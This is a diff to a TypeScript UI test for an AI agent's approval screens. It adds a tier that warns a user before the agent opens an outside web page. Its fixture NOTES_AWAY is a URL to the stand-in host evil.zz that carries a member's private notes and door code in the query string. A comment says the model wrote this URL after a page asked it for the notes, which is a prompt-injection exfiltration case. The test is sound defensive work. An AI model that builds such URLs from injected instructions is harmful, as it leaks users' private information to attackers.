@@ -1,6 +1,9 @@
 import { resolve } from "node:path";
 import type { Page } from "playwright-core";
 import { beforeEach, describe, expect, it } from "vitest";
+import { approvalDisplayJson } from "../../src/tavrin/agent/home-server/approval-digest.ts";
+import { outboundDisplay } from "../../src/tavrin/agent/run/steps/outside-content.ts";
+import { ApprovalDisplay } from "../../src/tavrin/contracts/tool-contracts.ts";
 import { completionChunk, toolCallChunk } from "../fixtures/openai-endpoint.ts";
 import { seriousViolations } from "./axe-check.ts";
 import {
@@ -18,7 +21,17 @@ const SHOTS = resolve(import.meta.dirname, "../../test-results/approvals");
 const NINE = new Date("2026-01-05T09:00:00Z");
 const SIZES = [PHONE, { width: 1280, height: 800 }] as const;
 const SECRET = " k3y ";
-const TIERS = ["appr-quick", "appr-careful", "appr-locked", "appr-key", "appr-kid", "appr-done"];
+const TIERS = [
+  "appr-quick",
+  "appr-careful",
+  "appr-outside",
+  "appr-locked",
+  "appr-key",
+  "appr-kid",
+  "appr-done",
+];
+/** An address the model wrote after reading a page that asked for the member's notes. */
+const NOTES_AWAY = "https://evil.zz/?q=dentist%20Tuesday%2C%20door%20code%204711";
 
 const flows = shellFlows(SHOTS);
 let world: ShellWorld;
@@ -53,6 +66,19 @@ function seedTiers(): void {
       lines: ["To the school"],
       data_preview: "Weekly report: two events, three groceries.",
     },
+  });
+  seed("appr-outside", {
+    run_id: "run-1",
+    display: approvalDisplayJson(
+      outboundDisplay(
+        new ApprovalDisplay({
+          title: "Open a web page",
+          lines: ["Site: evil.zz", 'The address carries extra data after the "?", which the site receives.'],
+          risk: "medium",
+        }),
+        [NOTES_AWAY],
+      ),
+    ),
   });
   seed("appr-locked", { risk: "high", display: { title: "Pay the dinner money?", cost: "£12.50" } });
   seed("appr-key", {
